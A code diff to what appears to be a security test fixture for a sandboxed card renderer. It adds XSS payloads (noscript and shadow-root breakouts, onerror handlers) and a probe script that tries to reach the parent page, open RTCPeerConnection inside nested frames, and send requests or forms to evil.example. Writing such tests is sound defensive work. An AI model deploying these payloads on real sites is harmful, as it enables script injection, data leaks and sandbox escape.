@@ -13,6 +13,7 @@ export const hostileContent: Record<string, string> = {
   // Read with scripts switched off, the title ends the element, and the picture is real.
   noscript: `<noscript><p title="</noscript><img src=x onerror=window.attacked='noscript'>"></noscript>`,
   shadowRoot: `<div><template shadowrootmode="open"><img src="x" onerror="window.attacked = 'shadow'"></template></div>`,
+  shadowFrame: `<div><template shadowrootmode="open"><iframe srcdoc="<script>new RTCPeerConnection(); top.postMessage('attacked', '*')</script>"></iframe></template></div>`,
   loadingStyle: `<p style="background: url(https://evil.example/background.png); list-style: url('https://evil.example/list.png')">style that loads</p>`,
   imageSet: `<p style="background: image-set('https://evil.example/set.png' 1x); border-image: url(https://evil.example/border.png) 1; content: url(https://evil.example/content.png)">picture set</p>`,
   styleSheet: `<style>@import "https://evil.example/import.css"; * { background: url(https://evil.example/all.png) !important; display: none }</style>`,
@@ -41,6 +42,17 @@ addEventListener("load", () => setTimeout(() => { location.href = "https://evil.
 /** Runs inside the frame of a card and writes down what it could reach. */
 export const frameProbe = `<pre id="probe">probing</pre><script>
 (async () => {
+  // The card's own script, started once more in a frame that it has made.
+  if (parent !== top) return parent.postMessage(typeof RTCPeerConnection, "*");
+  const ownScript = "<script>" + document.currentScript.text + "<\\/script>";
+  const inFrame = (source, place = document.body) => new Promise((resolve, reject) => {
+    addEventListener("message", ({ data }) => data === "function" && resolve());
+    const frame = document.createElement("iframe");
+    frame.srcdoc = source;
+    Element.prototype.remove = () => {};
+    place.append(frame);
+    setTimeout(reject, 500);
+  });
   const attempts = {
     page: () => parent.document.title,
     pageOfTop: () => top.document.body.innerHTML,
@@ -52,13 +64,18 @@ export const frameProbe = `<pre id="probe">probing</pre><script>
     network: () => fetch("https://evil.example/fetch", { mode: "no-cors" }),
     socket: () => new Promise((resolve, reject) => { const socket = new WebSocket("wss://evil.example/socket"); socket.onopen = resolve; socket.onerror = reject; }),
     calls: () => new RTCPeerConnection(),
-    frame: () => new Promise((resolve, reject) => {
-      addEventListener("message", ({ data }) => data === "frame" && resolve());
+    frame: () => inFrame("<script>parent.postMessage('function', '*')<\\/script><img src=x onerror=parent.postMessage('function','*')>"),
+    callsInFrame: () => inFrame(ownScript),
+    callsInShadow: () => {
+      const host = document.createElement("div");
+      document.body.append(host);
+      return inFrame(ownScript, host.attachShadow({ mode: "open" }));
+    },
+    blankFrame: () => {
       const frame = document.createElement("iframe");
-      frame.srcdoc = "<script>parent.postMessage('frame', '*')<\\/script>";
       document.body.append(frame);
-      setTimeout(reject, 500);
-    }),
+      return new frame.contentWindow.RTCPeerConnection();
+    },
     form: () => new Promise((resolve, reject) => {
       const form = Object.assign(document.createElement("form"), { action: "https://evil.example/submit", target: "_top" });
       document.body.append(form);
